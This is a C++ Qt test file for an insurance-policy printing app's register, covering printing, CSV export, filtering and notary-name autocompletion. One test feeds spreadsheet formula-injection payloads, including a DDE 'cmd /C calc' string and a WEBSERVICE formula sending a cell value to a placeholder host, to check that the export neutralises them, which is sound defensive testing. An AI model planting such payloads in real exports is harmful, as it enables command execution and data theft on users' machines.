// The register as the operator meets it: printing records, the register window finds, edits,
// reopens and exports, and the notary's name is offered from it. The register is the default
// SQLite file, in a data folder of the test run's own.
#include "window/form_driver.h"

#include "platform/qt_conversions.h"
#include "register/register_csv.h"
#include "register_store/register_store.h"
#include "support/csv_reader.h"
#include "support/qt_messages.h"
#include "support/scratch_directory.h"
#include "texts/messages.h"
#include "window/register_window.h"

#include <QAbstractItemView>
#include <QCompleter>
#include <QDateEdit>
#include <QFile>
#include <QFileInfo>
#include <QLineEdit>
#include <QPrintDialog>
#include <QPrinter>
#include <QRegularExpression>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QTableView>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <ctime>

namespace {

using namespace std::chrono;

const QString kKarimov = QStringLiteral("Каримов Алишер, Х/Р 20208000, ИНН 123456789");
const QString kKarimovRequisites = QStringLiteral("МФО 00123, Тошкент ш.");
const QString kSmith = QStringLiteral("O'Brien; \"Smith\" & Co");
const QString kSmithRequisites = QStringLiteral("Bank of Tashkent; MFO 00456");

// A window printing into a PDF file of its own, and the register it records into.
struct TRegisterFixture : TFormDriver {
    TScratchDirectory Current;
    QTemporaryDir Output;

    TRegisterFixture() { Desktop.PdfOutput = Output.filePath(QStringLiteral("printed.pdf")); }

    // Calculates and prints page one for a notary.
    void PrintFor(const QString& name, const QString& requisites, int territory = 0,
                  const QString& base = QStringLiteral("223000")) {
        Retype(Form->LabeledEdit4, name);
        Retype(Form->LabeledEdit5, requisites);
        Retype(Form->LabeledEdit9, base);
        Choose(Form->ComboBox1, territory);
        Calculate();
        ASSERT_TRUE(PrintButtonsShown());
        QTest::mouseClick(Form->Button1, Qt::LeftButton);
    }

    static std::vector<TPolicyRecord> Records() {
        return TRegisterStore(RegisterConnectionFromSettings()).All();
    }
};

TEST(Register, PageOnePrintedIsRecordedAsPrinted) {
    TRegisterFixture f;
    f.PrintFor(kKarimov, kKarimovRequisites);
    ASSERT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    const auto records = TRegisterFixture::Records();
    ASSERT_EQ(records.size(), 1u);
    const TPolicyRecord& r = records[0];
    EXPECT_TRUE(QRegularExpression(QStringLiteral("^\\d{4}-\\d\\d-\\d\\dT\\d\\d:\\d\\d:\\d\\dZ$"))
                    .match(QString::fromStdString(r.PrintedAtUtc))
                    .hasMatch())
        << r.PrintedAtUtc;
    EXPECT_FALSE(r.Workstation.empty());
    EXPECT_EQ(r.Printer, f.Desktop.PdfOutput.toStdU16String());
    EXPECT_EQ(r.Language, TLanguage::Uzbek);
    EXPECT_EQ(r.BaseAmountText, u"223000");
    EXPECT_EQ(r.TariffText, u"1");
    EXPECT_EQ(r.Territory, TTerritory::City);
    EXPECT_EQ(r.Term, TPolicyTerm::OneYear);
    EXPECT_EQ(r.StartDate, 2020y / May / 28);
    EXPECT_EQ(r.EndDate, 2021y / May / 27);
    EXPECT_EQ(r.IssueDate, 2020y / May / 27);
    EXPECT_EQ(r.NotaryName, kKarimov.toStdU16String());
    EXPECT_EQ(r.NotaryRequisites, kKarimovRequisites.toStdU16String());
    EXPECT_EQ(r.SumDisplay, u"223 000 000");
    EXPECT_EQ(r.PremiumDisplay, u"2 230 000");
    EXPECT_EQ(r.InsurerNameLine, f.Form->InsurerNameLine);
    EXPECT_EQ(r.InsurerAddressLine, f.Form->InsurerAddressLine);
    EXPECT_EQ(r.Status, TRecordStatus::Issued);
    EXPECT_TRUE(f.Current.Files().isEmpty());

    // Page two records nothing; printing page one again is a new record.
    QTest::mouseClick(f.Form->Button2, Qt::LeftButton);
    EXPECT_EQ(TRegisterFixture::Records().size(), 1u);
    QTest::mouseClick(f.Form->Button1, Qt::LeftButton);
    EXPECT_EQ(TRegisterFixture::Records().size(), 2u);
}

TEST(Register, NothingIsRecordedWhenNothingWasPrinted) {
    TRegisterFixture cancelled;
    cancelled.Desktop.ConfirmPrint = false;
    cancelled.PrintFor(kKarimov, kKarimovRequisites);
    EXPECT_TRUE(TRegisterFixture::Records().empty());

    TRegisterFixture failed;
    failed.Desktop.PdfOutput = QStringLiteral("/nonexistent-dir/printed.pdf");
    {
        const TExpectedQtWarning refused(QStringLiteral("QPainter::begin(): Returned false"));
        failed.PrintFor(kKarimov, kKarimovRequisites);
    }
    EXPECT_EQ(failed.Desktop.Errors.size(), 1);
    EXPECT_TRUE(TRegisterFixture::Records().empty());
}

// The operator learns at once that a printed policy is not in the register, and why.
TEST(Register, ARecordThatCannotBeWrittenIsSaidAtOnce) {
    TRegisterFixture f;
    {
        QSqlDatabase db =
            QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("spoil"));
        db.setDatabaseName(RegisterConnectionFromSettings().Database);
        ASSERT_TRUE(db.open());
        ASSERT_TRUE(QSqlQuery(db).exec(QStringLiteral("DROP TABLE policies")));
        db.close();
    }
    QSqlDatabase::removeDatabase(QStringLiteral("spoil"));
    f.PrintFor(kKarimov, kKarimovRequisites);
    EXPECT_TRUE(QFileInfo::exists(f.Desktop.PdfOutput));
    ASSERT_EQ(f.Desktop.Errors.size(), 1);
    EXPECT_TRUE(f.Desktop.Errors[0].startsWith(
        ToQString(MessageTexts(TLanguage::Uzbek).NotInRegister).arg(QString())))
        << f.Desktop.Errors[0].toStdString();
    EXPECT_TRUE(f.Desktop.Errors[0].contains(u"policies")) << f.Desktop.Errors[0].toStdString();
    EXPECT_TRUE(f.Current.Files().isEmpty());
}

// Two policies printed; the register window finds one by part of the name, totals what it
// shows, takes a form number once, exports what it shows and opens the record in the window.
TEST(Register, WindowFindsEditsExportsAndReopens) {
    TRegisterFixture f;
    f.PrintFor(kKarimov, kKarimovRequisites);
    f.PrintFor(kSmith, kSmithRequisites, 1, QStringLiteral("223001"));
    ASSERT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    QTemporaryDir exportDir;
    f.Desktop.SaveAs = exportDir.filePath(QStringLiteral("march.csv"));
    // Start from another state: the record brings its own.
    TFormDriver::Retype(f.Form->LabeledEdit4, QStringLiteral("someone else"));
    TFormDriver::Retype(f.Form->LabeledEdit9, QStringLiteral("1"));

    f.Desktop.OnDialog = [&f](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        QAbstractItemModel& table = *w.Table->model();
        EXPECT_EQ(table.rowCount(), 2);
        EXPECT_EQ(table.index(0, 13).data().toString(), kSmith); // newest first
        EXPECT_EQ(w.TotalsLabel->text(), u"Полислар: 2, мукофотлар жами: 3345005");

        TFormDriver::Retype(w.FilterText, QStringLiteral("КАРИМ"));
        EXPECT_EQ(table.rowCount(), 1);
        EXPECT_EQ(table.index(0, 13).data().toString(), kKarimov);
        EXPECT_EQ(w.TotalsLabel->text(), u"Полислар: 1, мукофотлар жами: 2230000");

        // The form's series and number, written in place.
        EXPECT_TRUE(table.setData(table.index(0, 19), QStringLiteral("AB")));
        EXPECT_TRUE(table.setData(table.index(0, 20), QStringLiteral("000123")));
        EXPECT_TRUE(f.Desktop.Messages.isEmpty());

        w.ExportShown();
        QFile csv(f.Desktop.SaveAs);
        EXPECT_TRUE(csv.open(QIODevice::ReadOnly));
        const QByteArray bytes = csv.readAll();
        EXPECT_TRUE(bytes.startsWith("\xEF\xBB\xBF"));
        const auto rows = ReadCsv(FromUtf8(bytes.mid(3).toStdString()));
        EXPECT_EQ(rows.size(), 2u);
        for (std::size_t row = 0; row < rows.size(); ++row) {
            for (int column = 0; column < table.columnCount(); ++column) {
                const QString shownText =
                    row == 0 ? table.headerData(column, Qt::Horizontal).toString()
                             : table.index(static_cast<int>(row) - 1, column).data().toString();
                EXPECT_EQ(QString::fromStdU16String(rows[row].at(static_cast<std::size_t>(column))),
                          shownText)
                    << row << "," << column;
            }
        }

        TFormDriver::Retype(w.FilterText, QString());
        EXPECT_EQ(table.rowCount(), 2);
        // The same number for the other record is refused, with the reason.
        EXPECT_TRUE(table.setData(table.index(0, 19), QStringLiteral("AB")));
        EXPECT_FALSE(table.setData(table.index(0, 20), QStringLiteral("000123")));
        EXPECT_EQ(f.Desktop.Messages,
                  QStringList{ToQString(u"AB 000123 бланки реестрда аллақачон бор: бланк рақами "
                                        u"ўз сериясида бир марта ишлатилади")});
        f.Desktop.Messages.clear();
        EXPECT_EQ(table.index(0, 20).data().toString(), QString());

        TFormDriver::Retype(w.FilterText, QStringLiteral("карим"));
        w.Table->setCurrentIndex(table.index(0, 0));
        return true; // open it in the window
    };
    f.Form->N7->trigger();
    EXPECT_EQ(f.Desktop.DialogsShown, 1);
    EXPECT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    EXPECT_TRUE(f.Desktop.Messages.isEmpty()) << f.Desktop.Messages.join(' ').toStdString();
    EXPECT_EQ(f.Form->LabeledEdit4->text(), kKarimov);
    EXPECT_EQ(f.Form->LabeledEdit5->text(), kKarimovRequisites);
    EXPECT_EQ(f.Form->LabeledEdit9->text(), u"223000");
    EXPECT_EQ(f.Form->ComboBox1->currentIndex(), 0);
    EXPECT_EQ(f.Figures(), (QStringList{"223 000 000", "2 230 000", "223000000", "2230000"}));
    EXPECT_TRUE(f.PrintButtonsShown());

    const auto records = TRegisterFixture::Records();
    EXPECT_EQ(records[1].FormSeries, u"AB");
    EXPECT_EQ(records[1].FormNumber, u"000123");
    // Reprinting from here is a new record.
    QTest::mouseClick(f.Form->Button1, Qt::LeftButton);
    EXPECT_EQ(TRegisterFixture::Records().size(), 3u);
}

// Sets the time zone of the program's local time for the life of one test.
class TLocalZone {
  public:
    explicit TLocalZone(const char* zone)
        : before_(qgetenv("TZ")), had_(qEnvironmentVariableIsSet("TZ")) {
        qputenv("TZ", zone);
        tzset();
    }
    ~TLocalZone() {
        had_ ? qputenv("TZ", before_) : qunsetenv("TZ");
        tzset();
    }
    TLocalZone(const TLocalZone&) = delete;
    TLocalZone& operator=(const TLocalZone&) = delete;

  private:
    QByteArray before_;
    bool had_;
};

// The register keeps UTC; the window shows and filters the workstation's local time. A policy
// printed at 01:30 in Tashkent is printed on the day before in UTC.
TEST(Register, PrintTimesAreShownAndFilteredInLocalTime) {
    const TLocalZone tashkent("Asia/Tashkent");
    TRegisterFixture f;
    f.PrintFor(kKarimov, kKarimovRequisites);
    {
        QSqlDatabase db =
            QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("night"));
        db.setDatabaseName(RegisterConnectionFromSettings().Database);
        ASSERT_TRUE(db.open());
        ASSERT_TRUE(QSqlQuery(db).exec(
            QStringLiteral("UPDATE policies SET printed_at = '2027-03-19T20:30:00Z'")));
        db.close();
    }
    QSqlDatabase::removeDatabase(QStringLiteral("night"));
    f.Desktop.OnDialog = [](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        QAbstractItemModel& table = *w.Table->model();
        EXPECT_EQ(table.headerData(1, Qt::Horizontal).toString(), u"Чоп этилган");
        EXPECT_EQ(table.index(0, 1).data().toString(), u"2027-03-20T01:30:00+05:00");
        const struct {
            QDate From, To;
            int Rows;
        } cases[] = {
            {QDate(2027, 3, 20), QDate(2027, 3, 20), 1},
            {QDate(2027, 3, 19), QDate(2027, 3, 19), 0},
            {QDate(2027, 3, 21), QDate(2027, 3, 31), 0},
            {QDate(2027, 3, 1), QDate(2027, 3, 20), 1},
        };
        for (const auto& c : cases) {
            w.PrintedFrom->setDate(c.From);
            w.PrintedTo->setDate(c.To);
            EXPECT_EQ(table.rowCount(), c.Rows) << c.From.toString(Qt::ISODate).toStdString();
        }
        return false;
    };
    f.Form->N7->trigger();
    EXPECT_EQ(f.Desktop.DialogsShown, 1);
}

// Texts a spreadsheet program would run as formulas, typed into the window or written into a
// shared register by anyone, are exported with an apostrophe in front; every other cell, the
// figures among them, as the table shows it.
TEST(Register, ExportKeepsFormulasFromRunning) {
    const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://x.example\";\"Каримов\")");
    const QString phone = QStringLiteral("+998 71 123-45-67");
    const QString sum = QStringLiteral("@SUM(A1:A9)");
    const QString command = QStringLiteral("-2+3+cmd|' /C calc'!A0");
    const QString webService = QStringLiteral("=WEBSERVICE(\"http://x.example/\"&A1)");
    // What no entry of the window takes: another workstation's program wrote them.
    const QString tab = QStringLiteral("\t=1+1"), carriageReturn = QStringLiteral("\r=2+2");
    const QStringList hostile{hyperlink, phone, sum, command, webService, tab, carriageReturn};

    TRegisterFixture f;
    f.PrintFor(hyperlink, phone);
    f.PrintFor(sum, command);
    f.PrintFor(kKarimov, kKarimovRequisites);
    ASSERT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    {
        QSqlDatabase db =
            QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("planted"));
        db.setDatabaseName(RegisterConnectionFromSettings().Database);
        ASSERT_TRUE(db.open());
        QSqlQuery q(db);
        q.prepare(QStringLiteral("UPDATE policies SET notary_name = ?, notary_requisites = ? "
                                 "WHERE id = (SELECT MAX(id) FROM policies)"));
        q.addBindValue(tab);
        q.addBindValue(carriageReturn);
        ASSERT_TRUE(q.exec());
        db.close();
    }
    QSqlDatabase::removeDatabase(QStringLiteral("planted"));
    QTemporaryDir exportDir;
    f.Desktop.SaveAs = exportDir.filePath(QStringLiteral("march.csv"));

    f.Desktop.OnDialog = [&](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        QAbstractItemModel& table = *w.Table->model();
        EXPECT_TRUE(table.setData(table.index(1, kNoteColumn), webService));
        w.ExportShown();
        QFile csv(f.Desktop.SaveAs);
        EXPECT_TRUE(csv.open(QIODevice::ReadOnly));
        const auto rows = ReadCsv(FromUtf8(csv.readAll().mid(3).toStdString()));
        EXPECT_EQ(rows.size(), 4u);
        QStringList guarded;
        for (std::size_t row = 1; row < rows.size(); ++row) {
            for (int column = 0; column < table.columnCount(); ++column) {
                const QString shownText =
                    table.index(static_cast<int>(row) - 1, column).data().toString();
                const bool formula = hostile.contains(shownText);
                guarded << (formula ? shownText : QString());
                EXPECT_EQ(QString::fromStdU16String(rows[row].at(static_cast<std::size_t>(column))),
                          formula ? u'\'' + shownText : shownText)
                    << row << "," << column;
            }
            EXPECT_EQ(rows[row].at(kPremiumColumn), u"2230000");
        }
        guarded.removeAll(QString());
        EXPECT_EQ(guarded.size(), hostile.size()) << guarded.join(u'|').toStdString();
        return false;
    };
    f.Form->N7->trigger();
    EXPECT_EQ(f.Desktop.DialogsShown, 1);
    EXPECT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    EXPECT_TRUE(f.Desktop.Messages.isEmpty()) << f.Desktop.Messages.join(' ').toStdString();
}

// A record that calculates to other figures today (a changed rule) is opened with a word.
TEST(Register, OpenedFiguresOtherThanRecordedAreSaid) {
    TRegisterFixture f;
    f.PrintFor(kKarimov, kKarimovRequisites);
    {
        QSqlDatabase db =
            QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("rule"));
        db.setDatabaseName(RegisterConnectionFromSettings().Database);
        ASSERT_TRUE(db.open());
        ASSERT_TRUE(QSqlQuery(db).exec(
            QStringLiteral("UPDATE policies SET premium_display = '2 000 000'")));
        db.close();
    }
    QSqlDatabase::removeDatabase(QStringLiteral("rule"));
    f.Desktop.OnDialog = [](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        w.Table->setCurrentIndex(w.Table->model()->index(0, 0));
        return true;
    };
    f.Form->N7->trigger();
    EXPECT_EQ(f.Desktop.Messages,
              QStringList{"Ҳисоб-китоб реестрдагидан фарқ қилади: реестрда 223 000 000 ва "
                          "2 000 000, ҳозир 223 000 000 ва 2 230 000."});
}

// The register offers the notary's name as it is typed; taking it brings the requisites of that
// notary's latest policy, and the figures stay.
TEST(Register, TheNotarysNameIsOfferedAndBringsTheRequisites) {
    {
        TRegisterFixture earlier;
        earlier.PrintFor(kKarimov, QStringLiteral("old requisites"));
        earlier.PrintFor(kKarimov, kKarimovRequisites);
        earlier.PrintFor(kSmith, kSmithRequisites);
    }
    TFormDriver d;
    d.FillNotary();
    TFormDriver::Choose(d.Form->ComboBox1, 0);
    d.Calculate();
    const QStringList figures = d.Figures();
    ASSERT_TRUE(d.PrintButtonsShown());
    QCompleter* completer = d.Form->LabeledEdit4->completer();
    ASSERT_NE(completer, nullptr);
    QStringList offered;
    for (int i = 0; i < completer->model()->rowCount(); ++i) {
        offered << completer->model()->index(i, 0).data().toString();
    }
    EXPECT_EQ(offered, (QStringList{kSmith, kKarimov})); // the most recent first
    d.Form->activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(d.Form.get()));
    TFormDriver::Retype(d.Form->LabeledEdit4, QStringLiteral("карим"));
    ASSERT_EQ(completer->completionCount(), 1);
    // The offscreen platform does not show the popup; the choice is made in it all the same.
    QAbstractItemView* popup = completer->popup();
    popup->setCurrentIndex(completer->completionModel()->index(0, 0));
    QTest::keyClick(popup, Qt::Key_Return);
    EXPECT_EQ(d.Form->LabeledEdit4->text(), kKarimov);
    EXPECT_EQ(d.Form->LabeledEdit5->text(), kKarimovRequisites);
    EXPECT_EQ(d.Figures(), figures);
    EXPECT_TRUE(d.PrintButtonsShown());
}

} // namespace
